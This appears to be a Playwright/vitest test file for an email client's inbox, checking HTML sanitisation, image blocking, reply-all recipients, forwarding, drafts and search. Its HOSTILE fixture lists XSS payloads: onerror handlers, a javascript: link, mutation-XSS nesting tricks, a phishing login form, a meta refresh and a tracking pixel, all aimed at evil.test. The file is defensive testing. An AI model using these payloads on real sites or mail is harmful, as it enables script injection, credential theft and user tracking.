import type { Page } from "playwright-core";
import { expect, test } from "vitest";
import type { EmailMessage, EmailThread } from "../../../bridge/contract/email.ts";
import { openPage, type StubApi } from "../../testing/browser.ts";

const user = { id: "maya", email: "maya@example.test", onboarding_completed_at: "2026-01-05" };
const mailbox = { id: "box", email: "maya@shop.test", has_server_password: true };

const thread = (name: string, fields: Partial<EmailThread> = {}): EmailThread => ({
  thread_id: name,
  account_id: "box",
  contact_id: null,
  folder: "inbox",
  direction: "inbound",
  from_address: `${name}@example.test`,
  from_name: name,
  recipient: null,
  subject: `About ${name}`,
  received_at: "2026-01-05T09:00:00.000Z",
  scheduled_send_at: null,
  latest_message_id: `latest of ${name}`,
  message_count: 1,
  unread_count: 0,
  is_read: 1,
  has_attachments: 0,
  ...fields,
});

const messageOf = (of: EmailThread, fields: Partial<EmailMessage> = {}): EmailMessage =>
  ({
    ...of,
    id: of.latest_message_id,
    message_id: `<${of.thread_id}@example.test>`,
    to_addresses: JSON.stringify([{ email: "maya@shop.test" }]),
    cc_addresses: null,
    reply_to: null,
    body_text: "Hello",
    ...fields,
  }) as EmailMessage;

/** The inbox over these answers; `wait` keeps the page from going on before the list is there. */
async function openInbox(email: StubApi, shown = "About Ada"): Promise<Page> {
  const page = await openPage("", {
    api: {
      auth: { getActiveSession: () => ({ user }) },
      settings: { getAll: () => ({}), get: () => null, set: () => {} },
      contacts: { pickerList: () => [] },
      emailTemplates: {
        list: () => [{ id: "t", name: "Pass on", subject: "For you", body: "Please help." }],
      },
      email: {
        isConfigured: () => true,
        unreadCount: () => 0,
        mailboxes: () => [mailbox],
        sendAs: { list: () => [] },
        syncNow: () => ({ inserted: 0, errors: [], needs_password: [] }),
        snippets: () => ({ snippets: {} }),
        threads: () => ({ threads: [thread("Ada")], next_before: null }),
        threadMessages: () => [messageOf(thread("Ada"))],
        messageBody: () => ({ body_text: "Hello", body_html: null }),
        listAttachments: () => [],
        ...email,
      },
    },
  });
  await page.getByText("Customize").waitFor();
  await page.evaluate("location.hash = '#/inbox'");
  await page.getByText(shown).first().waitFor();
  return page;
}

const HOSTILE = `
  <html><head><base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/away">
  <link rel="stylesheet" href="https://evil.test/look.css">
  <style><!-- @import "https://evil.test/more.css"; p { color: rgb(1, 2, 3) }
    #cover { position: fixed !important; inset: 0; z-index: 99999; background: url(https://evil.test/cover.png) } --></style>
  <script>top.isHacked = true</script></head>
  <body onload="top.isHacked = true" background="https://evil.test/back.png">
  <p>Dear <b>customer</b></p><div id="cover" style="position: fixed !important"></div>
  <img src="https://evil.test/pixel.png?who=maya" width="1" height="1" onerror="top.isHacked = true">
  <img src="x" onerror="top.isHacked = true"><svg onload="top.isHacked = true"><a href="https://evil.test/"><text>in a drawing</text></a></svg>
  <iframe src="https://evil.test/frame"></iframe><object data="https://evil.test/object"></object>
  <video src="https://evil.test/film.mp4" autoplay></video>
  <form action="https://evil.test/login"><input name="password"><button>Sign in</button></form>
  <a href="javascript:top.isHacked = true">Script</a> <a href="https://shop.test/offer" target="_top">Offer</a>
  <noscript><p title="</noscript><img src=x onerror=top.isHacked=true>"></noscript>
  <math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=x onerror=top.isHacked=true&gt;"></table></mtext></math>
  </body></html>`;

test("a hostile letter shows its text and does nothing else", async () => {
  let html = HOSTILE;
  const page = await openInbox({
    messageBody: () => ({ body_text: "Dear customer", body_html: html }),
  });
  // What the page itself forbids never comes so far.
  const asked: string[] = [];
  await page.route(/^https:/, (route) => {
    asked.push(route.request().url());
    return route.fulfill({ status: 404 });
  });
  await page.evaluate("window.open = (url) => { window.opened = url; return null; }");
  await page.getByText("About Ada").click();

  const letter = page.frameLocator("iframe[title='Email body']");
  const text = letter.getByText("Dear customer");
  await text.waitFor();
  expect(await text.evaluate((element) => getComputedStyle(element).color)).toBe("rgb(1, 2, 3)");
  expect(
    await letter
      .locator("form, input, button, script, iframe, object, meta[http-equiv=refresh]")
      .count(),
  ).toBe(0);
  await letter.getByText("Offer").click();
  expect(await page.evaluate("window.opened")).toBe("https://shop.test/offer");
  await letter.getByText("Script").dispatchEvent("click");
  expect(await letter.getByText("in a drawing").count()).toBe(0);
  expect(await page.evaluate("window.opened")).toBe("https://shop.test/offer");
  expect(asked).toEqual([]);

  // The page's keys work on where the letter has the focus.
  await text.click();
  await page.keyboard.press("Control+k");
  await page.getByRole("combobox").waitFor();
  await page.keyboard.press("Escape");

  await page.getByRole("button", { name: "Always show from Ada@example.test" }).click();
  await expect.poll(() => asked).toContain("https://evil.test/pixel.png?who=maya");
  expect(asked.filter((url) => !/\.(png|mp4)/.test(url))).toEqual([]);
  expect(page.url()).toMatch(/^http:\/\/localhost/);
  expect(await page.evaluate("window.isHacked")).toBeUndefined();

  await page.reload();
  await page.getByRole("heading", { level: 1 }).waitFor();
  await page.evaluate("location.hash = '#/inbox?thread=Ada'");
  await text.waitFor();
  expect(await page.getByText("Images from the internet are hidden").count()).toBe(0);

  // Nobody could wait until this is drawn.
  html = "<div>".repeat(300_000);
  await page.evaluate("location.hash = '#/inbox?thread=Bob'");
  await page.getByText("Dear customer").waitFor();
});

/** 70 points wide where it is drawn. */
const drawing = `data:image/svg+xml;base64,${btoa('<svg xmlns="http://www.w3.org/2000/svg" width="70" height="70"/>')}`;
const point =
  "data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAAAAAA6fptVAAAACklEQVR4nGNiAAAABgADNjd8qAAAAABJRU5ErkJggg==";

test("pictures within a letter are shown, but no drawing, wherever it stands", async () => {
  const page = await openInbox({
    messageBody: () => ({
      body_text: "Look",
      body_html: `<style>
        #styled::before { content: url("${drawing}") }
        #disguised::before { content: url("d\\61 ta:${drawing.slice("data:".length)}") }
      </style><p>Look</p><img src="${point}" alt="point"><img src="${drawing}" alt="drawing">
      <svg width="70" height="70"></svg><img srcset="${drawing}" alt="set">
      <span id="styled"></span><span id="disguised"></span><img src="http://far.test/photo.png">`,
    }),
  });
  const asked: string[] = [];
  await page.route(/far\.test/, (route) => {
    asked.push(route.request().url());
    return route.fulfill({ status: 404 });
  });
  await page.getByText("About Ada").click();
  await page.getByRole("button", { name: "Show images" }).click();
  const letter = page.frameLocator("iframe[title='Email body']");
  // Unlike other addresses, it is asked for safely.
  await expect.poll(() => asked).toEqual(["https://far.test/photo.png"]);
  const width = (name: string) =>
    letter.getByAltText(name).evaluate((image: HTMLImageElement) => image.naturalWidth);
  expect(await width("point")).toBe(1);
  for (const name of ["drawing", "set"]) expect(await width(name)).not.toBe(70);
  expect(await letter.locator("svg").count()).toBe(0);
  for (const id of ["#styled", "#disguised"]) {
    const box = await letter.locator(id).evaluate((element) => element.getBoundingClientRect());
    expect(box.width).toBeLessThan(70);
  }
});

test("conversations are read, put back when that failed, and moved together", async () => {
  const unread = { unread_count: 1, is_read: 0 as const };
  let threads = [thread("Ada", unread), thread("Bob", unread), thread("Cleo"), thread("Dan")];
  const patches: unknown[] = [];
  let isReachable = false;
  const page = await openInbox({
    threads: () => ({ threads, next_before: null }),
    threadMessages(id: string) {
      if (!isReachable) throw new Error("The service is away.");
      threads = threads.map((one) =>
        one.thread_id === id ? { ...one, unread_count: 0, is_read: 1 } : one,
      );
      return [messageOf(thread(id))];
    },
    patchThread(id: string, patch: object) {
      if (id === "Cleo") throw new Error("Not now.");
      patches.push([id, patch]);
      threads = threads.map((one) => (one.thread_id === id ? { ...one, ...patch } : one));
    },
  });
  const heading = page.getByRole("heading", { name: "Email" }).locator("..");
  await page.getByText("About Ada").click();
  await page.getByText("The service is away.").waitFor();
  expect(await heading.textContent()).toContain("2 unread");
  isReachable = true;
  await page.getByRole("button", { name: "Try again" }).click();
  await page.getByText("1 message").waitFor();
  expect(await heading.textContent()).toContain("1 unread");

  const boxes = page.getByRole("checkbox", { name: "Select conversation" });
  await boxes.nth(1).focus();
  await page.keyboard.press("Space");
  await boxes.last().click({ modifiers: ["Shift"], force: true });
  await page.getByText("3 selected").waitFor();
  await page.getByRole("button", { name: "Archive", exact: true }).first().click();
  await page.getByText("Could not archive 1 conversation.").waitFor();
  expect(patches).toEqual([
    ["Bob", { folder: "archive" }],
    ["Dan", { folder: "archive" }],
  ]);
  await expect.poll(() => page.getByRole("listitem").filter({ hasText: "About" }).count()).toBe(2);
  await page.getByRole("tab", { name: "Archive" }).click();
  await page.getByText("About Dan").waitFor();
});

test("an answer to all leaves out the user, and a forwarded letter takes its files along", async () => {
  const sent: { [field: string]: unknown }[] = [];
  const list = (...addresses: string[]) => JSON.stringify(addresses.map((email) => ({ email })));
  const page = await openInbox({
    sendAs: { list: () => [{ id: "a", account_id: "box", email_address: "sales@shop.test" }] },
    threadMessages: () => [
      messageOf(thread("Ada", { has_attachments: 1 }), {
        to_addresses: list("Maya@shop.test", "bob@example.test"),
        cc_addresses: list("sales@shop.test", "bob@example.test", "cleo@example.test"),
        reply_to: list("desk@example.test"),
      }),
    ],
    listAttachments: () => [{ id: "f1", filename: "plan.txt", content_type: "text/plain" }],
    attachmentBytes: () => [72, 105],
    send(message: { [field: string]: unknown }) {
      sent.push(message);
      return { message_id: null, email_id: "new" };
    },
  });
  await page.getByText("About Ada").click();
  await page.getByRole("button", { name: "Reply all" }).click();
  const dialog = page.getByRole("dialog");
  await dialog.getByPlaceholder("Write your message…").fill("Gladly.");
  await dialog.getByRole("button", { name: "Send reply" }).click();
  await expect.poll(() => sent.length).toBe(1);
  expect(sent[0]).toMatchObject({
    account_id: "box",
    to: "desk@example.test",
    cc: ["bob@example.test", "cleo@example.test"],
    subject: "Re: About Ada",
    in_reply_to: "<Ada@example.test>",
  });

  await page.getByRole("button", { name: "Forward" }).click();
  await dialog.getByText("plan.txt").waitFor();
  await dialog.getByRole("button", { name: "Use template" }).click();
  await page.getByRole("button", { name: /^Pass on/ }).click();
  await dialog.getByLabel("To", { exact: true }).fill("eve@example.test");
  await dialog.getByRole("button", { name: "Send", exact: true }).click();
  await expect.poll(() => sent.length).toBe(2);
  expect(sent[1]).toMatchObject({
    subject: "For you",
    attachments: [{ filename: "plan.txt", data_base64: "SGk=" }],
  });
  expect(sent[1]?.body).toMatch(/^Please help\.\n\n-+ Forwarded .*\nFrom: Ada <Ada@example\.test>/);
});

test("every unread letter is opened, since all of them count as read then", async () => {
  const letters = ["old", "first new", "second new", "answer", "third new", "latest"];
  const page = await openInbox({
    threadMessages: () =>
      letters.map((id) =>
        messageOf(thread("Ada"), { id, body_text: id, is_read: id.endsWith("new") ? 0 : 1 }),
      ),
    messageBody: (id: string) => ({ body_text: `Says the ${id} one`, body_html: null }),
  });
  await page.getByText("About Ada").click();
  await page.getByText("Says the latest one").waitFor();
  expect(await page.getByText(/^Says the/).allTextContents()).toEqual([
    "Says the first new one",
    "Says the second new one",
    "Says the third new one",
    "Says the latest one",
  ]);
  expect(await page.getByText("Says the first new one").boundingBox()).toMatchObject({
    y: expect.toSatisfy((y) => y > 0 && y < 400),
  });
});

test("a stranger's placeholders stay theirs, also in a draft", async () => {
  const letter = messageOf(thread("Ada"), { subject: "{{cf.tier}}", body_text: "{{cf.tier}}" });
  const stored: { [field: string]: unknown }[] = [];
  const sent: { [field: string]: unknown }[] = [];
  const draft = thread("Draft", { folder: "drafts", direction: "outbound" });
  const page = await openInbox({
    threads: () => ({ threads: [thread("Ada"), draft], next_before: null }),
    threadMessages: (id: string) => {
      const [{ subject, body } = {}] = stored;
      const kept = { subject, body_text: body, folder: "drafts" } as Partial<EmailMessage>;
      return [id === "Ada" ? letter : messageOf(draft, kept)];
    },
    saveDraft: (saved: { [field: string]: unknown }) => ({ ok: true, id: `${stored.push(saved)}` }),
    send: (message: { [field: string]: unknown }) => sent.push(message),
    cancelScheduled: () => {},
  });
  await page.getByText("About Ada").click();
  await page.getByRole("button", { name: "Forward" }).click();
  const dialog = page.getByRole("dialog");
  const message = dialog.getByPlaceholder("Write your message…");
  await message.fill(`For {{first_name|you}}${await message.inputValue()}`);
  await dialog.getByRole("button", { name: "Save draft" }).click();
  await expect.poll(() => stored.length).toBe(1);
  await dialog.getByRole("button", { name: "Cancel" }).click();

  await page.getByRole("tab", { name: "Drafts" }).click();
  await page.getByText("About Draft").click();
  await dialog.getByLabel("To", { exact: true }).fill("eve@example.test");
  await dialog.getByRole("button", { name: "Send", exact: true }).click();
  await expect.poll(() => sent.length).toBe(1);
  expect(sent[0]?.subject).toBe("Fwd: {{cf.tier}}");
  expect(sent[0]?.body).toMatch(/^For you\n.*\n\{\{cf\.tier\}\}$/s);
});

test("only the last search fills the list, and older mail stays in it when new mail comes", async () => {
  const searches: unknown[] = [];
  let latest = [thread("Ada")];
  const page = await openInbox({
    async threads({ search, before }: { search?: string; before?: string }) {
      searches.push(search);
      if (search === "slow") await new Promise((done) => setTimeout(done, 1500));
      if (search) return { threads: [thread(search)], next_before: null };
      if (before) return { threads: [thread("Ada"), thread("Old")], next_before: null };
      return { threads: latest, next_before: "page 2" };
    },
  });
  await page.getByRole("button", { name: "Load older mail" }).click();
  await page.getByText("About Old").waitFor();
  expect(await page.getByText("About Ada").count()).toBe(1);
  latest = [thread("New"), thread("Ada")];
  await page.getByRole("button", { name: "Check for new mail" }).click();
  await page.getByText("About New").waitFor();
  // The service looks for mail by itself, too.
  latest = [thread("Newest"), ...latest];
  await page.evaluate("document.dispatchEvent(new Event('visibilitychange'))");
  await page.getByText("About Newest").waitFor();
  expect(await page.getByText("About Old").count()).toBe(1);

  const search = page.getByPlaceholder("Search mail");
  await search.fill("slow");
  await expect.poll(() => searches).toContain("slow");
  await search.fill(" quick ");
  await page.getByText("About quick").waitFor();
  await page.waitForTimeout(1500);
  expect(await page.getByText("About slow").count()).toBe(0);
});
